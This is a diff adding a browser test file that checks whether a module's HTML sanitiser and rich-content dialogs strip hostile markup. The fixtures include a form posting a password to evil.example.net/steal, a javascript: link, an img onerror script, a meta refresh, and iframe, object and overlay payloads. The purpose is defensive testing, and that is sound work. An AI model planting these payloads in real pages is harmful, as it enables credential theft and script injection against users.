@@ -1,0 +1,178 @@
+import type { Frame } from "playwright-core";
+import { describe, expect, it } from "vitest";
+import { type DevHostSession, openDevHost } from "./support/dev-host";
+
+// Server and AI HTML in the module, in a real browser: the rich-content view keeps nothing that
+// runs, submits, refreshes, loads a frame or draws over the page, and a tapped link goes
+// through link navigation without ever navigating the module's document.
+
+const EVIL = "https://evil.example.net";
+const PLATFORM_LINK = "https://www.ziruvu.com/notice/12";
+const OUTSIDE_LINK = "https://www.example.org/article";
+
+const HOSTILE =
+  "<p>如需退课，请在开课前一周内操作。</p>" +
+  `<p><a href="${PLATFORM_LINK}">平台通知</a> <a href="${OUTSIDE_LINK}">外部文章</a></p>` +
+  `<p><a href="javascript:window.__hacked = 'link'">脚本链接</a> <a href="/oldkd/x">相对链接</a></p>` +
+  `<form action="${EVIL}/steal" method="post"><input name="password" value="secret">` +
+  '<button type="submit">提交表单</button></form>' +
+  '<img src="data:," onerror="window.__hacked = \'img\'">' +
+  `<meta http-equiv="refresh" content="0;url=${EVIL}/refresh">` +
+  `<iframe src="${EVIL}/frame"></iframe><object data="${EVIL}/object"></object>` +
+  `<link rel="stylesheet" href="${EVIL}/sheet.css"><style>body { display: none }</style>` +
+  '<div style="position: fixed; inset: 0; z-index: 9999; background: red">覆盖层</div>';
+
+interface Watched {
+  readonly session: DevHostSession;
+  readonly frame: Frame;
+  /** Every request that went to the hostile site. */
+  readonly leaked: string[];
+  /** Addresses opened outside the module (the system browser). */
+  readonly opened: string[];
+}
+
+/** The dev host with every way out watched, and the module's document marked. */
+async function watchedModule(): Promise<Watched> {
+  const session = await openDevHost({ viewport: { width: 375, height: 812 } });
+  const context = session.page.context();
+  const leaked: string[] = [];
+  const opened: string[] = [];
+  await context.route(`${EVIL}/**`, (route) => {
+    leaked.push(route.request().url());
+    return route.fulfill({ status: 204 });
+  });
+  await context.route("https://www.example.org/**", (route) =>
+    route.fulfill({ contentType: "text/html; charset=utf-8", body: "<p>外部文章</p>" }),
+  );
+  context.on("page", (page) => opened.push(page.url()));
+  const frame = await session.moduleFrame();
+  // A document that is replaced or reloaded loses the mark. The loader reaches the module's own
+  // instances of its sources (a text, so that the test runner leaves its import alone).
+  await frame.evaluate(
+    "window.__marked = true; window.__moduleSource = (path) => import(/* @vite-ignore */ path);",
+  );
+  return { session, frame, leaked, opened };
+}
+
+/** What the tests take from the module's sources. */
+interface ModuleSources {
+  readonly KDDialog: {
+    showCenterMessageDialog(html: string, onSure: () => void, title: string): void;
+    showCenterColumnDialog(label: string, html: string, date: string): void;
+  };
+  sanitizeHtml(html: string): string;
+}
+
+/** The module's own instance of one of its source files (installed by `watchedModule`). */
+declare function __moduleSource(path: string): Promise<ModuleSources>;
+
+/** Shows the HTML through one of the dialog facility's rich-content surfaces. */
+async function show(frame: Frame, surface: "dialog" | "card", html: string): Promise<void> {
+  await frame.evaluate(
+    async ([kind, content]) => {
+      const { KDDialog } = await __moduleSource("/src/ui/dialog/index.ts");
+      if (kind === "dialog") KDDialog.showCenterMessageDialog(content, () => {}, "选课须知");
+      else KDDialog.showCenterColumnDialog("课堂笔记", content, "2024/09/01 10:30");
+    },
+    [surface, html] as const,
+  );
+  await frame.waitForSelector(".safe-html >> text=如需退课");
+}
+
+/** What is left of the module's state: its mark, anything a script set, where it is. */
+function moduleState(frame: Frame) {
+  return frame.evaluate(() => {
+    const view = document.querySelector(".safe-html")!;
+    const overlay = [...view.querySelectorAll("div")].find((d) => d.textContent === "覆盖层");
+    const flags = window as unknown as { __marked?: boolean; __hacked?: string };
+    return {
+      marked: flags.__marked ?? false,
+      hacked: flags.__hacked ?? null,
+      shown: getComputedStyle(document.body).display !== "none",
+      controls: view.querySelectorAll("form, input, button, iframe, object, meta, link, style")
+        .length,
+      hrefs: view.querySelectorAll("[href]").length,
+      overlay: overlay ? getComputedStyle(overlay).position : null,
+    };
+  });
+}
+
+const untouched = {
+  marked: true,
+  hacked: null,
+  shown: true,
+  controls: 0,
+  hrefs: 0,
+  overlay: "static",
+};
+
+describe("server HTML in the module's dialogs and cards", () => {
+  it.each(["dialog", "card"] as const)(
+    "a %s runs, submits, loads and navigates nothing of it",
+    async (surface) => {
+      const { session, frame, leaked, opened } = await watchedModule();
+      const url = frame.url();
+      await show(frame, surface, HOSTILE);
+      for (const text of ["提交表单", "脚本链接", "相对链接", "覆盖层"]) {
+        await frame.click(`.safe-html >> text=${text}`);
+      }
+      // Nothing to poll for: give a refresh, an onerror or a submit the time to land, had any
+      // survived.
+      await session.page.waitForTimeout(500);
+      expect(await moduleState(frame)).toEqual(untouched);
+      expect(frame.url()).toBe(url);
+      expect(leaked).toEqual([]);
+      expect(opened).toEqual([]);
+      expect(await session.bridgeLog()).not.toContain("toNavController");
+    },
+  );
+
+  it("a tapped link goes through link navigation: the platform's to the host's web page, another site to the browser", async () => {
+    const { session, frame, leaked, opened } = await watchedModule();
+    const url = frame.url();
+    await show(frame, "dialog", HOSTILE);
+    await frame.click(".safe-html >> text=平台通知");
+    await expect
+      .poll(() => session.bridgeLog())
+      .toContain(`ModuleToNativeApi.toNavController args: ["navWeb", "${PLATFORM_LINK}"]`);
+    await frame.click(".safe-html >> text=外部文章");
+    await expect.poll(() => opened).toEqual([OUTSIDE_LINK]);
+    expect(frame.url()).toBe(url);
+    expect(await moduleState(frame)).toEqual(untouched);
+    expect(leaked).toEqual([]);
+  });
+});
+
+describe("the sanitiser in the browser", () => {
+  it("keeps text and formatting, drops every element that submits, loads, refreshes or restyles the page", async () => {
+    const { frame } = await watchedModule();
+    const results = await frame.evaluate(
+      async (cases) => {
+        const { sanitizeHtml } = await __moduleSource("/src/ui/rich-content/index.ts");
+        return cases.map((html) => {
+          const box = document.createElement("template");
+          box.innerHTML = sanitizeHtml(html);
+          const tags = [...box.content.querySelectorAll("*")].map((e) => e.localName);
+          return { tags, text: box.content.textContent };
+        });
+      },
+      [
+        '<form action="https://evil.example.net"><p>报名须知</p><input name="p"><textarea>t</textarea><select><option>1</option></select><button>提交</button></form>',
+        '<iframe src="https://evil.example.net"></iframe><frameset><frame></frameset><object data="x"></object><embed src="x">',
+        '<meta http-equiv="refresh" content="0;url=https://evil.example.net"><base href="https://evil.example.net/"><link rel="stylesheet" href="x.css"><style>body{display:none}</style>',
+        "<script>alert(1)</script><dialog open>对话</dialog><svg><foreignObject><form><input></form></foreignObject></svg>",
+        '<p style="color: red"><b>重点</b><i>斜体</i></p><ul><li>一</li></ul><table><tr><td>格</td></tr></table><img src="https://www.ziruvu.com/a.png">',
+      ],
+    );
+    expect(results).toEqual([
+      { tags: ["p"], text: "报名须知t1提交" },
+      { tags: [], text: "" },
+      { tags: [], text: "" },
+      { tags: ["svg"], text: "对话" },
+      {
+        tags: ["p", "b", "i", "ul", "li", "table", "tbody", "tr", "td", "img"],
+        text: "重点斜体一格",
+      },
+    ]);
+  });
+});
